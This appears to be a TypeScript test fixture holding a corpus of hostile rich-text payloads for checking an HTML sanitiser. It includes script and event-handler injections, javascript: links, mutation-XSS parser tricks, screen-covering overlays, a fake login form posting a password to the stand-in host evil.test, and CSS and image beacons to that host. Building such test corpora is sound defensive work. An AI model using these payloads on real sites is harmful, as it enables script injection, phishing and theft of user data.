// Rich texts written to do harm: run script, keep a handler, cover the screen or call another
// server. Each one that runs calls the page's trap (`__pwned = name`, alert, open, ...) with its
// name, each beacon names itself in its address on the outside host, so a failure says which one.
export const EVIL = 'evil.test';
const out = (name: string) => `http://${EVIL}/${name}`;
/**
 * Returns a bare JavaScript assignment, not markup: `run('script')` gives
 * `window.__pwned='script'`. It holds no spaces, so it also works as an unquoted attribute value,
 * as in `slash-handler`, and its single quotes fit inside a double-quoted attribute. Naming
 * `window` keeps the write global inside a module script, where a declared variable would stay
 * local. The iframe entries put `parent.` in front, which makes
 * `parent.window.__pwned='iframe-srcdoc'` and so marks the outer page instead of the frame. Keep
 * new names to letters, digits and hyphens, because a quote in one would end the string.
 */
const run = (name: string) => `window.__pwned='${name}'`;

/** Shown by every text that kept the corpus whole up to the parser tricks at its end. */
export const END_MARK = '语料尾';

/**
 * An entry ties a label to the markup it stands for, and nothing links the two by code: the name
 * is typed once in `name` and again inside `run(...)` or `out(...)`. When copying an entry, change
 * both, or a failure will point to the entry it was copied from. The shape says nothing about how
 * an entry does its harm, so a check that needs to know, such as one for size and one for
 * requests, has to look at the page and not at this type.
 */
export interface Payload {
  /**
   * Mostly the same word the entry leaves behind when it runs or loads, but not in each case.
   * `onmouseover` can also leave `onclick`, `link-prefetch` can ask for `link-style.css`, and
   * `frameset` asks for `frame.html`, so a mark is best searched for in the list's markup and not
   * only among the names. Entries that cover or stretch the screen with plain styles, such as
   * `huge-box`, leave no mark at all and show only in the layout. Nothing here checks that names
   * are unique.
   */
  name: string;
  /**
   * Raw markup, joined as it stands and not escaped. It need not be balanced: `body-onload` has no
   * closing tag and `unclosed-attr` ends inside a tag, so its meaning can depend on its
   * neighbours. Backslashes are doubled for the template string: `u\\72l(` reaches the page as
   * `u\72l(`, which CSS reads as `url(` because hex 72 is the letter r. Repeated text gives a line
   * its width: 400 full-width characters at a 16px font make about 6400px when wrapping is off,
   * and the 40 cells of `wide-table` hold 8 characters each, 320 in one row.
   */
  html: string;
}

/** Read by the parser in order: the ones that swallow the rest of a text come last. */
export const CORPUS: Payload[] = [
  // script
  { name: 'script', html: `<script>${run('script')}</script>` },
  { name: 'script-src', html: `<script src="${out('script-src.js')}"></script>` },
  { name: 'script-module', html: `<script type="module">${run('script-module')}</script>` },
  { name: 'script-split', html: `<scr<script>ipt>${run('script-split')}</scr</script>ipt>` },
  // event handlers
  { name: 'img-onerror', html: `<img src="x" onerror="${run('img-onerror')}">` },
  { name: 'img-onload', html: `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onload="${run('img-onload')}">` },
  { name: 'onmouseover', html: `<b onmouseover="${run('onmouseover')}" onclick="${run('onclick')}">悬停</b>` },
  { name: 'details-toggle', html: `<details open ontoggle="${run('details-toggle')}"><summary>展开</summary>x</details>` },
  { name: 'onfocus-autofocus', html: `<div tabindex="1" autofocus onfocus="${run('onfocus-autofocus')}">焦点</div>` },
  { name: 'body-onload', html: `<body onload="${run('body-onload')}">` },
  { name: 'video-onerror', html: `<video src="x" onerror="${run('video-onerror')}"></video>` },
  { name: 'audio-source-onerror', html: `<audio><source src="x" onerror="${run('audio-source-onerror')}"></audio>` },
  { name: 'marquee-onstart', html: `<marquee onstart="${run('marquee-onstart')}">跑马灯</marquee>` },
  { name: 'anim-onanimationstart', html: `<p style="animation:spin 1s" onanimationstart="${run('anim-onanimationstart')}">动画</p>` },
  { name: 'case-handler', html: `<img src=x OnErRoR="${run('case-handler')}">` },
  { name: 'slash-handler', html: `<img/src=x/onerror=${run('slash-handler')}>` },
  // links that run or load
  { name: 'a-javascript', html: `<a href="javascript:${run('a-javascript')}">点我</a>` },
  { name: 'a-javascript-entity', html: `<a href="jav&#x09;ascript&colon;${run('a-javascript-entity')}">点我</a>` },
  { name: 'a-javascript-space', html: `<a href="  JaVaScRiPt:${run('a-javascript-space')}">点我</a>` },
  { name: 'a-data-html', html: `<a href="data:text/html,<script>${run('a-data-html')}</script>">点我</a>` },
  { name: 'a-vbscript', html: `<a href="vbscript:msgbox(1)">点我</a>` },
  { name: 'a-outside', html: `<a href="${out('a-outside')}">登录已过期，点此重新登录</a>` },
  { name: 'a-ping', html: `<a href="/#/x" ping="${out('a-ping')}">链接</a>` },
  { name: 'area-javascript', html: `<map name="m"><area shape="rect" coords="0,0,99,99" href="javascript:${run('area-javascript')}"></map>` },
  { name: 'img-data-svg', html: `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${run('img-data-svg')}'/>">` },
  // SVG and MathML
  { name: 'svg-onload', html: `<svg onload="${run('svg-onload')}"><circle r="10"/></svg>` },
  { name: 'svg-script', html: `<svg><script>${run('svg-script')}</script></svg>` },
  { name: 'svg-a-href', html: `<svg><a xlink:href="javascript:${run('svg-a-href')}"><text y="20">点</text></a></svg>` },
  { name: 'svg-animate', html: `<svg><a><animate attributeName="href" values="javascript:${run('svg-animate')}"/><text y="20">点</text></a></svg>` },
  { name: 'svg-set-onbegin', html: `<svg><set attributeName="x" to="1" onbegin="${run('svg-set-onbegin')}"/></svg>` },
  { name: 'svg-image', html: `<svg><image href="${out('svg-image.png')}" width="10" height="10"/></svg>` },
  { name: 'svg-use', html: `<svg><use href="${out('svg-use.svg')}#a"/></svg>` },
  { name: 'svg-foreign', html: `<svg><foreignObject><img src=x onerror="${run('svg-foreign')}"></foreignObject></svg>` },
  // style sheets
  { name: 'style-block', html: `<style>body{display:none}*{background:url(${out('style-block.png')})}</style>` },
  { name: 'style-import', html: `<style>@import url(${out('style-import.css')});</style>` },
  { name: 'style-fontface', html: `<style>@font-face{font-family:x;src:url(${out('style-fontface.woff')})}p{font-family:x}</style>` },
  { name: 'style-url', html: `<p style="background-image:url(${out('style-url.png')})">背景</p>` },
  { name: 'style-url-escaped', html: `<p style="background:u\\72l(${out('style-url-escaped.png')})">背景</p>` },
  { name: 'style-image-set', html: `<p style="background-image:image-set('${out('style-image-set.png')}' 1x)">背景</p>` },
  { name: 'style-cursor', html: `<p style="cursor:url(${out('style-cursor.cur')}),auto">光标</p>` },
  { name: 'style-list-image', html: `<ul style="list-style-image:url(${out('style-list-image.png')})"><li>项</li></ul>` },
  { name: 'style-border-image', html: `<p style="border-image:url(${out('style-border-image.png')}) 30 round">边框</p>` },
  { name: 'style-content', html: `<p style="content:url(${out('style-content.png')})">内容</p>` },
  { name: 'style-mask', html: `<p style="-webkit-mask-image:url(${out('style-mask.png')})">遮罩</p>` },
  // covering the screen
  {
    name: 'fixed-overlay',
    html:
      '<div style="position:fixed;top:0;left:0;right:0;bottom:0;width:100vw;height:100vh;z-index:2147483647;background-color:#fff">' +
      `登录已过期，<a href="${out('fixed-overlay')}">点此重新登录</a></div>`,
  },
  { name: 'absolute-overlay', html: '<div style="position:absolute;inset:0;z-index:9999;background:#fff">覆盖</div>' },
  { name: 'sticky', html: '<div style="position:sticky;top:0;z-index:9999;height:100vh;background:#fff">粘住</div>' },
  { name: 'calc-screen', html: '<div style="width:calc(100vw + 10px);height:calc(100vh * 2);background-color:#fff">满屏</div>' },
  { name: 'transform', html: '<div style="transform:translate(-50%,-50%) scale(50);background-color:#fff">放大</div>' },
  { name: 'negative-margin', html: '<div style="margin-top:-2000px;margin-left:-2000px;padding:3000px;background-color:#fff">拉开</div>' },
  { name: 'huge-box', html: '<div style="width:4000px;height:4000px;background-color:#fff">大框</div>' },
  { name: 'huge-border', html: '<div style="border-left:4000px solid #fff;border-top:4000px solid #fff">边框</div>' },
  { name: 'huge-padding', html: '<span style="padding-left:4000px;padding-top:4000px;background-color:#fff">填充</span>' },
  { name: 'huge-exponent', html: '<span style="padding-left:1e30px;font-size:5e3px;background-color:#fff">指数</span>' },
  { name: 'huge-font', html: '<span style="font-size:3000px;line-height:1;background-color:#fff">■</span>' },
  { name: 'huge-spacing', html: '<span style="letter-spacing:4000px;word-spacing:4000px">间 距</span>' },
  { name: 'huge-indent', html: '<p style="text-indent:4000px">缩进</p>' },
  { name: 'nowrap-line', html: `<p style="white-space:nowrap">${'长'.repeat(400)}</p>` },
  { name: 'pre-line', html: `<pre>${'宽'.repeat(300)}</pre><listing>${'宽'.repeat(300)}</listing>` },
  { name: 'nobr', html: `<nobr>${'宽'.repeat(300)}</nobr>` },
  { name: 'td-nowrap', html: `<table><tr><td nowrap>${'宽'.repeat(300)}</td></tr></table>` },
  { name: 'autoplay-own', html: '<audio src="/media/reading.mp3" autoplay loop></audio><video src="/media/lecture-1.mp4" autoplay loop muted></video>' },
  { name: 'wide-table', html: `<table><tr>${'<td>列列列列列列列列</td>'.repeat(40)}</tr></table>` },
  { name: 'wide-img', html: '<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" width="5000" height="5000">' },
  { name: 'class-overlay', html: '<div class="van-overlay van-popup van-popup--center" style="display:block">借用样式</div>' },
  { name: 'id-clobber', html: '<img name="getElementById"><form id="app"></form><a id="__pwned" href="x">x</a>' },
  { name: 'popover', html: '<div popover="manual" id="pop">弹出</div><button popovertarget="pop">弹</button>' },
  { name: 'dialog', html: '<dialog open style="position:fixed;inset:0">对话框</dialog>' },
  // outside calls
  { name: 'img-src', html: `<img src="${out('img-src.png')}">` },
  { name: 'img-protocol-relative', html: `<img src="//${EVIL}/img-protocol-relative.png">` },
  { name: 'img-no-slashes', html: `<img src="http:${EVIL}/img-no-slashes.png">` },
  { name: 'img-slash-backslash', html: `<img src="/\\${EVIL}/img-slash-backslash.png">` },
  { name: 'img-backslash', html: `<img src="http:\\\\${EVIL}\\img-backslash.png">` },
  { name: 'img-srcset', html: `<img src="/uploads/none.png" srcset="${out('img-srcset.png')} 1x, ${out('img-srcset2.png')} 2x">` },
  { name: 'picture-source', html: `<picture><source srcset="${out('picture-source.png')}"><img src="/uploads/none.png"></picture>` },
  { name: 'img-lowsrc-dynsrc', html: `<img lowsrc="${out('img-lowsrc.png')}" dynsrc="${out('img-dynsrc.avi')}">` },
  { name: 'video-poster', html: `<video poster="${out('video-poster.png')}" src="${out('video-src.mp4')}" autoplay></video>` },
  { name: 'audio-src', html: `<audio src="${out('audio-src.mp3')}" autoplay></audio>` },
  { name: 'track', html: `<video><track src="${out('track.vtt')}" default></video>` },
  { name: 'table-background', html: `<table background="${out('table-background.png')}"><tr><td>表</td></tr></table>` },
  { name: 'input-image', html: `<input type="image" src="${out('input-image.png')}">` },
  { name: 'link-prefetch', html: `<link rel="prefetch" href="${out('link-prefetch')}"><link rel="stylesheet" href="${out('link-style.css')}">` },
  { name: 'link-dns', html: `<link rel="preconnect" href="${out('link-preconnect')}"><link rel="dns-prefetch" href="//${EVIL}">` },
  { name: 'object', html: `<object data="${out('object.swf')}"></object>` },
  { name: 'embed', html: `<embed src="${out('embed.swf')}">` },
  { name: 'iframe', html: `<iframe src="${out('iframe.html')}"></iframe>` },
  { name: 'iframe-srcdoc', html: `<iframe srcdoc="<script>parent.${run('iframe-srcdoc')}</script>"></iframe>` },
  { name: 'iframe-javascript', html: `<iframe src="javascript:parent.${run('iframe-javascript')}"></iframe>` },
  { name: 'frameset', html: `<frameset><frame src="${out('frame.html')}"></frameset>` },
  { name: 'own-host-beacon', html: '<img src="/api/logout"><img src="/uploads/../api/ping">' },
  // forms and page takeover
  {
    name: 'form',
    html: `<form action="${out('form')}" method="post"><input name="password" placeholder="请输入密码"><button formaction="${out('form-button')}">登录</button></form>`,
  },
  { name: 'textarea-select', html: '<textarea>文本</textarea><select><option>选项</option></select>' },
  { name: 'meta-refresh', html: `<meta http-equiv="refresh" content="0;url=${out('meta-refresh')}">` },
  { name: 'meta-csp', html: `<meta http-equiv="Content-Security-Policy" content="script-src * 'unsafe-inline'">` },
  { name: 'base-href', html: `<base href="${out('base-href/')}">` },
  { name: 'template', html: `<template><img src=x onerror="${run('template')}"></template>` },
  { name: 'portal', html: `<portal src="${out('portal')}"></portal>` },
  { name: 'window-trap', html: '<img src=x onerror="alert(1);confirm(1);prompt(1);window.open(\'about:blank\');print()">' },
  { name: 'vue-template', html: `{{ constructor.constructor('${run('vue-template')}')() }}<span v-html="'x'">v</span>` },
  { name: 'end-mark', html: `<i>${END_MARK}</i>` },
  // parser confusion between HTML, SVG and MathML: may take what follows into their subtree
  { name: 'math-mxss', html: `<math><mtext><table><mglyph><style><img src=x onerror="${run('math-mxss')}">` + '</style></mglyph></table></mtext></math>' },
  { name: 'svg-style-mxss', html: `<svg></p><style><a id="</style><img src=x onerror=${run('svg-style-mxss')}>">` },
  { name: 'noscript-mxss', html: `<noscript><p title="</noscript><img src=x onerror=${run('noscript-mxss')}>">` },
  { name: 'comment-break', html: `<!--><img src=x onerror=${run('comment-break')}>-->` },
  // these swallow what follows them, so they close the list
  { name: 'xmp', html: `<xmp><img src=x onerror=${run('xmp')}></xmp>` },
  { name: 'unclosed-attr', html: `<img src=x title="<img src=x onerror=${run('unclosed-attr')}>"` },
  { name: 'plaintext', html: `<plaintext><img src=x onerror=${run('plaintext')}>` },
];

/** The whole corpus as one rich text, after the field's own text. */
export function hostile(own = ''): string {
  // Joins the entries in list order with nothing between them, so `hostile('abc')` begins with
  // `abc<script>`, and an entry that ends inside a tag reads on into the next one. The own text
  // goes first because there it is parsed before an entry has opened a tag; behind the list it
  // could be taken into the last entries. Own text that leaves a tag open would in turn wrap the
  // corpus. Without an argument the result is the corpus alone. A new entry that closes itself
  // belongs before `end-mark`; one that may take in what follows belongs after it, or the mark
  // would vanish.
  return own + CORPUS.map((p) => p.html).join('');
}
